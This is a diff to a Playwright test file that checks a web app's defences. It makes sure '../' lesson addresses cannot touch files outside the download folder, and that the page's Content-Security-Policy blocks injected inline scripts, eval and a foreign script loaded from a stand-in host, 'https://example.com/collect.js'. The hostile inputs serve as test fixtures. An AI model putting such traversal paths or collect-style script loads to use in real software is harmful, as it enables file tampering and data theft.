@@ -4,7 +4,7 @@
 import { readFileSync } from 'node:fs';
 import type { Page } from '@playwright/test';
 import { decode } from 'html-entities';
-import { test, expect, DIST } from './fixtures';
+import { test, expect, BUILD_CONTENT_URL, DIST } from './fixtures';
 import { sampleData } from '../content-service/sample-data.ts';
 import { listOpfs, readOpfsText, readTable, seedOpfs, watchAlarms, type Alarms } from './device_kit.ts';
 
@@ -261,7 +261,8 @@ test('lesson addresses with "../" never name a file outside the download directo
   for (let i = hostile.length - 1; i >= 0; i--) await deletes.nth(i).click();
   await page.waitForTimeout(500);
 
-  // Files outside "downloads" are as they were; the list lost at most the entries it could resolve.
+  // Files outside "downloads" are as they were, and every entry is gone: one whose address names
+  // no file is removed without touching any.
   const after = await listOpfs(page);
   for (const path of ['secret.txt', 'book_db', 'mydownloads/keep.pdf']) {
     expect(after.find((e) => e.path === path)).toEqual(before.find((e) => e.path === path));
@@ -271,7 +272,7 @@ test('lesson addresses with "../" never name a file outside the download directo
     'downloads/lesson.mp4',
   ]);
   const stored = JSON.parse((await readOpfsText(page, 'storage.json')) ?? '{}') as typeof storage;
-  expect(stored.downloads.every((d) => hostile.includes(d.movie.downloadUrl))).toBe(true);
+  expect(stored.downloads).toEqual([]);
   await expectNoScriptRan(page, alarms);
 });
 
@@ -395,7 +396,14 @@ test.describe('Content-Security-Policy of the built page', () => {
     expect(directive('script-src')).not.toContain("'unsafe-inline'");
     expect(directive('script-src')).not.toContain("'unsafe-eval'");
     expect(directive('object-src')).toEqual(["'none'"]);
-    expect(directive('connect-src')?.[0]).toBe("'self'");
+    // The app, the content service and file hosts; http ones only for a plain-http service.
+    const service = new URL(BUILD_CONTENT_URL);
+    expect(directive('connect-src')).toEqual([
+      "'self'",
+      service.origin,
+      'https:',
+      ...(service.protocol === 'http:' ? ['http:'] : []),
+    ]);
     expect(directive('media-src')).toEqual(['blob:']);
     // Every script of the page is a file of the app.
     const scripts = [...html.matchAll(/<script\b([^>]*)>([\s\S]*?)<\/script>/g)];
@@ -405,14 +413,16 @@ test.describe('Content-Security-Policy of the built page', () => {
     }
   });
 
-  test('blocks an injected inline script, an inline handler, eval and a connection to another origin', async ({
+  test('blocks an injected inline script, an inline handler, eval and a script from another origin', async ({
     page,
     openApp,
   }) => {
     const alarms = watchAlarms(page);
+    // Served if ever asked for, so a script let through would run and set the flag.
     const outside: string[] = [];
-    page.on('request', (r) => {
-      if (r.url().startsWith('https://example.com')) outside.push(r.url());
+    await page.route('https://example.com/**', (route) => {
+      outside.push(route.request().url());
+      return route.fulfill({ contentType: 'text/javascript', body: PWN });
     });
     await openApp();
     const results = await page.evaluate(async (pwn) => {
@@ -433,16 +443,17 @@ test.describe('Content-Security-Policy of the built page', () => {
           }
         }),
       );
-      let fetchBlocked = false;
-      try {
-        await fetch('https://example.com/collect');
-      } catch {
-        fetchBlocked = true;
-      }
+      const foreign = document.createElement('script');
+      const foreignBlocked = new Promise<boolean>((resolve) => {
+        foreign.onerror = () => resolve(true);
+        foreign.onload = () => resolve(false);
+      });
+      foreign.src = 'https://example.com/collect.js';
+      document.body.append(foreign);
       await new Promise((r) => setTimeout(r, 300));
-      return { evalBlocked, fetchBlocked };
+      return { evalBlocked, foreignBlocked: await foreignBlocked };
     }, PWN);
-    expect(results).toEqual({ evalBlocked: true, fetchBlocked: true });
+    expect(results).toEqual({ evalBlocked: true, foreignBlocked: true });
     expect(await alarms.pwned()).toBe(false);
     expect(outside).toEqual([]);
     const seen = await violations(page);
@@ -450,7 +461,7 @@ test.describe('Content-Security-Policy of the built page', () => {
       'script-src-elem inline',
       'script-src-attr inline',
       'script-src eval',
-      'connect-src https://example.com/collect',
+      'script-src-elem https://example.com/collect.js',
     ]) {
       expect(seen).toContain(d);
     }
